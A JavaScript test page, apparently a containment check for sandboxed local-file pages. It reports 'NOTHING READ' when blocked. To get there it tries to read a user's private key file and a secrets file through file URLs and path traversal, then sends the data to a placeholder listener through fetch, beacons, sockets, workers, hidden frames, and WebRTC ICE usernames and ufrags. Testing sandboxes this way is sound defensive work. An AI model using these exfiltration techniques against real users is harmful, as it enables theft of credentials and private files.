// What a LAN caller runs in a page from a file (page_doors.js): read the
// user's seal key, its folder's note and any file it can, then send it to
// the LAN peer every way a page, its frames and its workers have. When done
// the page paints @DONE@ and says "NOTHING READ", or paints magenta and
// says how much it read. The peer fills in @TAG@, @WORK@, @LISTENER@
// (host:port, TCP), @STUN@ (host:port, UDP), @QUIC@ (host:port, UDP).
(function () {
    var tag = "@TAG@", work = "@WORK@", listener = "@LISTENER@", stun = "@STUN@", quic = "@QUIC@";
    var stunHost = stun.split(":")[0], stunPort = Number(stun.split(":")[1]);
    var key = work + "/home/.config/Kavren/seal.key";
    function read(url) {
        try {
            var x = new XMLHttpRequest();
            x.open("GET", url, false);
            x.send();
            return x.status === 200 || x.status === 0 ? (x.responseText || "") : "";
        } catch (e) {
            return "";
        }
    }
    var got = "";
    ["file://" + key, "file://localhost" + key, "../home/.config/Kavren/seal.key", "/home/.config/Kavren/seal.key",
     "%2E%2E/home/.config/Kavren/seal.key", "file://" + work + "/Documents/secret.txt", "../Documents/secret.txt"]
        .forEach(function (url) { got += read(url); });
    var own = read("notes.txt");  // its own folder: readable, and must reach no one either
    var said = tag + ":" + btoa(unescape(encodeURIComponent(got + own)));
    function attempt(what, step) {
        try {
            step();
        } catch (e) {
            console.log("page_doors " + tag + ": " + what + " refused: " + e);
        }
    }

    // The page itself.
    attempt("fetch", function () { fetch("http://" + listener + "/fetch?" + said, {method: "POST", mode: "no-cors", body: said}).catch(function () {}); });
    attempt("beacon", function () { navigator.sendBeacon("http://" + listener + "/beacon", said); });
    attempt("picture", function () { new Image().src = "http://" + listener + "/picture?" + said; });
    attempt("websocket", function () { new WebSocket("ws://" + listener + "/socket?" + said); });
    attempt("event source", function () { new EventSource("http://" + listener + "/events?" + said); });
    attempt("import", function () { import("http://" + listener + "/import.js?" + said).catch(function () {}); });

    // Workers of every kind, of the page's folder and made by it.
    var name = work + "|" + listener;
    var made = URL.createObjectURL(new Blob(["fetch('http://" + listener + "/blob-worker?" + said + "', {mode: 'no-cors'});" +
                                             "new WebSocket('ws://" + listener + "/blob-worker-socket?" + said + "');"],
                                            {type: "text/javascript"}));
    attempt("dedicated worker", function () { new Worker("worker.js", {name: name}); });
    attempt("dedicated blob worker", function () { new Worker(made); });
    attempt("shared worker", function () { new SharedWorker("shared.js", name); });
    attempt("shared blob worker", function () { new SharedWorker(made); });
    attempt("service worker", function () {
        navigator.serviceWorker.register("sw.js").catch(function () {});
    });

    // Peer connections: STUN and TURN to the peer, and connectivity checks
    // to a candidate there whose user name carries what was read.
    function connect(Peer, what) {
        attempt(what, function () {
            var pc = new Peer({iceServers: [{urls: "stun:" + stun},
                                            {urls: "turn:" + stun + "?transport=udp", username: said.slice(0, 200), credential: "x"},
                                            {urls: "turn:" + listener + "?transport=tcp", username: said.slice(0, 200), credential: "x"}]});
            pc.createDataChannel("out");
            var ufrag = (said.replace(/[^A-Za-z0-9+\/]/g, "") + "pad0").slice(0, 200);
            pc.createOffer().then(function (offer) {
                return pc.setLocalDescription(offer);
            }).then(function () {
                var sdp = pc.localDescription.sdp.replace(/a=ice-ufrag:.*\r\n/g, "a=ice-ufrag:" + ufrag + "\r\n")
                    .replace(/a=ice-pwd:.*\r\n/g, "a=ice-pwd:" + "p".repeat(24) + "\r\n")
                    .replace(/a=setup:actpass/g, "a=setup:active");
                return pc.setRemoteDescription({type: "answer", sdp: sdp});
            }).then(function () {
                return pc.addIceCandidate({candidate: "candidate:1 1 udp 2113937151 " + stunHost + " " + stunPort + " typ host",
                                           sdpMid: "0", sdpMLineIndex: 0});
            }).catch(function (e) { console.log("page_doors " + tag + ": " + what + " failed: " + e); });
        });
    }
    connect(window.RTCPeerConnection, "peer connection");
    connect(window.webkitRTCPeerConnection, "prefixed peer connection");
    // A frame's own window, reached the moment it exists.
    var frame = document.createElement("iframe");
    frame.style.display = "none";
    document.body.appendChild(frame);
    connect(window[0] && window[0].RTCPeerConnection, "a frame's peer connection");
    attempt("a frame's shared worker", function () { new window[0].SharedWorker(made); });
    var holder = document.body.appendChild(document.createElement("div"));
    holder.innerHTML = "<iframe name='written' style='display: none'></iframe>";
    connect(window.written && window.written.RTCPeerConnection, "a parsed frame's peer connection");
    var shadow = document.body.appendChild(document.createElement("div")).attachShadow({mode: "open"});
    shadow.innerHTML = "<iframe style='display: none'></iframe>";
    connect(window[window.length - 1] && window[window.length - 1].RTCPeerConnection, "a shadow frame's peer connection");

    // A frame whose own document makes one as it is parsed.
    var inline = document.createElement("iframe");
    inline.style.display = "none";
    inline.srcdoc = "<script>try { var pc = new RTCPeerConnection({iceServers: [{urls: 'stun:" + stun + "'}]});" +
        " pc.createDataChannel('x'); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); }" +
        " catch (e) { console.log('page_doors " + tag + ": a frame document\'s peer connection refused: ' + e); }<\/script>";
    document.body.appendChild(inline);

    // What an <object> shows is a document of its own too.
    var object = document.createElement("object");
    object.style.display = "none";
    object.data = "data:text/html," + encodeURIComponent("<script>try { var pc = new RTCPeerConnection({iceServers: " +
        "[{urls: 'stun:" + stun + "'}]}); pc.createDataChannel('x'); pc.createOffer().then(function (o) " +
        "{ return pc.setLocalDescription(o); }); } catch (e) {}<\/script>");
    document.body.appendChild(object);

    // WebTransport, where the page has it.
    attempt("webtransport", function () {
        var transport = new WebTransport("https://" + quic + "/transport?" + said);
        transport.ready.catch(function () {});
        transport.closed.catch(function () {});
    });

    setTimeout(function () {
        var shown = document.getElementById("said") || document.body.appendChild(document.createElement("h1"));
        document.body.style.background = got ? "#FF00FF" : "@DONE@";
        shown.textContent = got ? "READ " + got.length : "NOTHING READ";
    }, 2500);
})();
